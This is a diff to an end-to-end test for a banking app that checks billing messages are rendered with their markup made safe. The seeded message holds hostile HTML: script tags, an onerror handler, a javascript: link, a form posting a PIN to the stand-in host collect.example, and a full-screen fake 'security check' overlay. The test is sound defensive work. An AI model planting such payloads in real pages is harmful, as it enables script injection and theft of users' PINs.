@@ -3,7 +3,7 @@
  * for approval; the approver finds it in the approval list, opens it, approves it with a reason and
  * the payment PIN (the signature checked here on its own), and the order shows as executed in its
  * detail and in the order list. Then a customer reads a billing message, which the bank marks read,
- * drawn without the markup that must never run.
+ * drawn without the markup that must never run, take input or cover the app.
  */
 import { createHash, createHmac } from 'node:crypto';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
@@ -195,7 +195,8 @@ describe('records', () => {
 
   it('a customer reads a billing message, which the bank marks read, with its markup made safe', async () => {
     const customer = await signInAtBank(bank, PHONE, PASSWORD);
-    // A message whose markup tries to run code: it must be drawn without it.
+    // A message whose markup tries to run code, take input to another host, leave the app through an
+    // image map and cover the app: it must be drawn without any of it.
     bank.bank.state.news.unshift({
       news_id: 5900,
       client_id: '8860000000000101',
@@ -205,7 +206,10 @@ describe('records', () => {
       summary: 'Your card statement is ready.',
       body:
         '<p>Your card statement is <b>ready</b>. <a href="javascript:window.__ran=1">Open</a></p>' +
-        '<img src="/missing.png" onerror="window.__ran=2"><script>window.__ran=3</script>',
+        '<img src="/missing.png" onerror="window.__ran=2"><script>window.__ran=3</script>' +
+        '<form action="https://collect.example/pin" method="post"><input name="pin"><button>Confirm</button></form>' +
+        '<map name="offer"><area shape="default" href="https://collect.example/"></map>' +
+        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Telvar security check</div>',
       created_at: utc(Date.now()),
       status: 0,
       pen_url: '',
@@ -235,9 +239,22 @@ describe('records', () => {
       .toBe('Card statement ready');
     expect(await onTop(MESSAGE, '.shell-title-text').textContent()).toBe('Order');
     const body = onTop(MESSAGE, '[data-test="message-detail-body"]');
-    expect((await body.innerText()).trim()).toBe('Your card statement is ready. Open');
+    // The words stay, as plain text.
+    expect((await body.innerText()).replace(/\s+/g, ' ').trim()).toBe(
+      'Your card statement is ready. Open Confirm Telvar security check',
+    );
     const markup = await body.innerHTML();
-    expect(markup).not.toMatch(/onerror|<script|javascript:/i);
+    expect(markup).not.toMatch(/onerror|<script|javascript:|collect\.example/i);
+    expect(await body.locator('form, input, button, map, area, [style]').count()).toBe(0);
+    // Nothing lies over the app: the message's own title is what a tap on it reaches.
+    const title = onTop(MESSAGE, '[data-test="message-detail-title"]');
+    const box = (await title.boundingBox())!;
+    expect(
+      await page.evaluate(
+        ([x, y]) => document.elementFromPoint(x, y)?.getAttribute('data-test'),
+        [box.x + box.width / 2, box.y + box.height / 2],
+      ),
+    ).toBe('message-detail-title');
     await body.locator('a').tap();
     expect(await page.evaluate(() => window.__ran)).toBeUndefined();
     expect(await page.evaluate(() => window.__telvarTesting.pages().at(-1))).toBe(MESSAGE);
